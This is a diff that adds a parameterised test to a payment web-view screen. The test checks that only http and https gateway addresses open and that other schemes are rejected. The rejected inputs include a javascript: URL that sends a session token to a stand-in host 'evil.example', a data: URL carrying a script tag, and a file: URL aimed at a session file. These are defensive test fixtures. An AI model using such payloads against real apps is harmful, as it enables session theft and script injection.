@@ -82,6 +82,32 @@ describe('payWeb', () => {
     expect(pushScreen).not.toHaveBeenCalled();
   });
 
+  it.each([
+    ['http', 'http://gateway.example/pay/1', true],
+    ['https', 'https://gateway.example/pay/1', true],
+    ['https in capitals, with a port and a user name', 'HTTPS://shop@gateway.example:8443/pay?a=1', true],
+    ['javascript', 'javascript:fetch("https://evil.example/?t="+sessionStorage.token)', false],
+    ['javascript in mixed case behind a space', ' JavaScript:alert(1)', false],
+    ['data', 'data:text/html,<script>alert(1)</script>', false],
+    ['file', 'file:///data/data/app/session.json', false],
+    ['intent', 'intent://pay#Intent;scheme=bank;end', false],
+    ['a scheme hidden by a line break', 'java\nscript:alert(1)', false],
+    ['a tab inside the scheme', 'ht\ttps://gateway.example/pay', false],
+    ['http without a host', 'https:///pay', false],
+    ['a backslash for the slashes', 'https:\\\\gateway.example/pay', false],
+    ['an address without a scheme', '//gateway.example/pay', false],
+    ['an unparsable text', 'not an address', false],
+  ])('the gateway address: %s opens: %p', (_name, url, opens) => {
+    renderScreen(PayWeb, { url, code: 'DH1', params: PARAMS });
+    if (opens) {
+      expect(screen.getByTestId('gatewayView').props.source).toEqual({ uri: url });
+      expect(screen.queryByText('No information found')).toBeNull();
+    } else {
+      expect(screen.queryByTestId('gatewayView')).toBeNull();
+      expect(screen.getByText('No information found')).toBeTruthy();
+    }
+  });
+
   it('shows "No information found" when the page fails to load', () => {
     render();
     act(() => screen.getByTestId('gatewayView').props.onError());
